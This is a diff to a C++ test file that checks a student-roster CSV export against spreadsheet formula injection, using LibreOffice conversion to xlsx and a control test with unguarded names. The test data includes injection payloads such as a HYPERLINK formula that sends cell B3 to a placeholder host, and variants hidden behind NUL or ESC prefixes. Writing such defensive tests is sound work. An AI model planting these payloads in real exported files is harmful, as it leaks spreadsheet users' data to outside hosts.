@@ -8,6 +8,7 @@
 #include <fstream>
 #include <filesystem>
 #include <string>
+#include <vector>
 
 #include "charset/charset_converter.h"
 #include "roster/student_list.h"
@@ -113,24 +114,62 @@ TEST_F(Office, NamesThatLookLikeFormulasNeverBecomeFormulas) {
 // Names from anywhere, the add dialog's Ctrl-Space (a NUL) among them,
 // written to CSV as the export writes them: LibreOffice makes no formula of
 // any. A blank, a tab or CR cannot start a name of the roster file (they
-// separate its fields), so the list is made here.
+// separate its fields), so the list is made here. The names are GBK, as
+// the roster keeps them (this file's literals are GBK).
+const std::string kHyperlink = "=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")";
+const std::vector<std::string> kFormulaLikeNames = {
+    std::string(1, '\0') + kHyperlink, "\x1B" + kHyperlink, std::string("\0\x1B@SUM(1)", 10),
+    " =1+1", "\t=1+1", "\r=1+1", "=1+1", "+1", "-1", "@SUM(1)", "＝1+1",
+};
+
+// The opening tags of the cells of column A below the header, in order.
+std::vector<std::string> nameCells(const std::string& sheet) {
+  std::vector<std::string> cells;
+  for (size_t row = 2;; ++row) {
+    const size_t at = sheet.find("<c r=\"A" + std::to_string(row) + "\"");
+    if (at == std::string::npos) return cells;
+    cells.push_back(sheet.substr(at, sheet.find('>', at) + 1 - at));
+  }
+}
+
 TEST_F(Office, NoCharacterInFrontOfAFormulaMakesItOne) {
-  const std::string hyperlink = "=HYPERLINK(\"http://example.invalid/?\"&B3,\"x\")";
-  const std::string names[] = {
-      std::string(1, '\0') + hyperlink, "\x1B" + hyperlink, std::string("\0\x1B@SUM(1)", 10),
-      " =1+1", "\t=1+1", "\r=1+1", "=1+1", "+1", "-1", "@SUM(1)",
-      CharsetConverter("GBK", "UTF-8").convertAll("＝1+1"),
-  };
   StudentList list;
   Student* tail = list.head();
   int32_t number = 0;
-  for (const std::string& name : names) tail = list.linkAfter(tail, Student(name, ++number, "M", 1, 1));
+  for (const std::string& name : kFormulaLikeNames) {
+    tail = list.linkAfter(tail, Student(name, ++number, "M", 1, 1));
+  }
   ASSERT_TRUE(exportToFile(list, dir.path() + "/r.csv").status.ok());
   EXPECT_EQ(readFile(dir.path() + "/r.csv").find('\0'), std::string::npos) << "no NUL is passed on";
   const std::string workbook = convert("r.csv", "xlsx", "xlsx");
   const std::string sheet = member(workbook, "xl/worksheets/sheet1.xml");
   EXPECT_EQ(sheet.find("<f"), std::string::npos) << "LibreOffice made no formula of it:\n" << sheet;
-  EXPECT_NE(sheet.find("t=\"s\""), std::string::npos) << "the names are text cells:\n" << sheet;
+  const std::vector<std::string> cells = nameCells(sheet);
+  ASSERT_EQ(cells.size(), kFormulaLikeNames.size()) << "every name has its row:\n" << sheet;
+  for (size_t i = 0; i < cells.size(); ++i) {
+    EXPECT_NE(cells[i].find("t=\"s\""), std::string::npos)
+        << "name " << i + 1 << " is a text cell: " << cells[i];
+  }
+}
+
+// The check above can fail: the same names written to CSV as they are, with
+// no guard, do become formulas (and numbers) in LibreOffice here.
+TEST_F(Office, TheSameNamesUnguardedBecomeFormulas) {
+  CharsetConverter utf8("UTF-8", "GBK");
+  std::string csv = "name,number\r\n";
+  int number = 0;
+  for (const std::string& name : kFormulaLikeNames) {
+    std::string quoted = "\"";
+    for (char c : utf8.convertAll(name)) quoted += c == '"' ? std::string("\"\"") : std::string(1, c);
+    csv += quoted + "\"," + std::to_string(++number) + "\r\n";
+  }
+  std::ofstream(dir.path() + "/raw.csv", std::ios::binary) << csv;
+  const std::string sheet = member(convert("raw.csv", "xlsx", "xlsx"), "xl/worksheets/sheet1.xml");
+  const std::vector<std::string> cells = nameCells(sheet);
+  ASSERT_EQ(cells.size(), kFormulaLikeNames.size()) << sheet;
+  EXPECT_NE(sheet.find("<f aca=\"false\">HYPERLINK("), std::string::npos) << "after a NUL:\n" << sheet;
+  EXPECT_NE(sheet.find("<f aca=\"false\">1+1</f>"), std::string::npos) << sheet;
+  EXPECT_NE(cells[7].find("t=\"n\""), std::string::npos) << "+1 as a number: " << cells[7];
 }
 
 // An office list made in LibreOffice (a title row, the usual header names,
